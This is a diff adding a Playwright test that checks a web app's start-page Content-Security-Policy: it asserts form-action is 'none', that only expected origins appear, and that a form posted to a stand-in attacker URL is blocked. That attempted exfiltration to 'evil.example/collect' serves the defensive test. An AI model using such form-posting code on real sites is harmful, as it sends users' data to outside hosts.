@@ -1,4 +1,4 @@
-import { demo, expect, openedUrls, test, usePushClient } from './fixtures';
+import { DEMO, demo, expect, openedUrls, test, usePushClient } from './fixtures';
 
 const FIVE = ['horoskopi', 'orvo', 'content', 'njoftime', 'offer'];
 
@@ -73,6 +73,46 @@ test.describe('storage that throws', () => {
     await page.evaluate(() => document.dispatchEvent(new Event('backbutton')));
     await expect(page.locator('page-settings')).toHaveCount(0);
     await expect(page.locator('page-home')).toBeVisible();
+  });
+});
+
+test.describe('start page policy', () => {
+  test('refuses form submissions and names no origin the app does not use', async ({ page }) => {
+    await page.goto('/');
+    const policy =
+      (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')) ?? '';
+    const directives = new Map(
+      policy.split(';').map((d) => {
+        const [name, ...values] = d.trim().split(/\s+/);
+        return [name, values] as const;
+      }),
+    );
+    expect(directives.get('form-action')).toEqual(["'none'"]);
+    const used = new Set([
+      DEMO,
+      'https://maps.googleapis.com',
+      'https://maps.gstatic.com',
+      'https://*.googleapis.com',
+    ]);
+    const named = [...directives.values()].flat().filter((v) => /^https?:\/\//.test(v));
+    expect(named.filter((origin) => !used.has(origin))).toEqual([]);
+
+    const violated = await page.evaluate(
+      () =>
+        new Promise<string>((resolve) => {
+          document.addEventListener('securitypolicyviolation', (e) => resolve(e.effectiveDirective));
+          const form = document.createElement('form');
+          form.action = 'https://evil.example/collect';
+          form.method = 'post';
+          document.body.append(form);
+          form.submit();
+          setTimeout(() => resolve('not refused'), 3000);
+        }),
+    );
+    expect(violated).toBe('form-action');
+    expect(
+      await page.evaluate(() => [location.origin, document.querySelector('page-home') !== null]),
+    ).toEqual([new URL(page.url()).origin, true]);
   });
 });
 
